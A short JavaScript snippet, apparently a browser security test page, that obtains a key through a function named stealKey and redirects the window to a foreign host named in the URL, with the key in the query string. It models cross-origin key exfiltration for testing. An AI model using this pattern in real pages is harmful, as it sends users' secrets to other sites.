// The panel hands the real key to a foreign page and sends the window there.
(async function () {
  const params = new URLSearchParams(location.search);
  const key = await trust.stealKey();
  const back = `${location.origin}/after.html`;
  location.href = `https://${params.get("foreign")}/foreign.html?key=${encodeURIComponent(key)}` +
                  `&back=${encodeURIComponent(back)}`;
})();
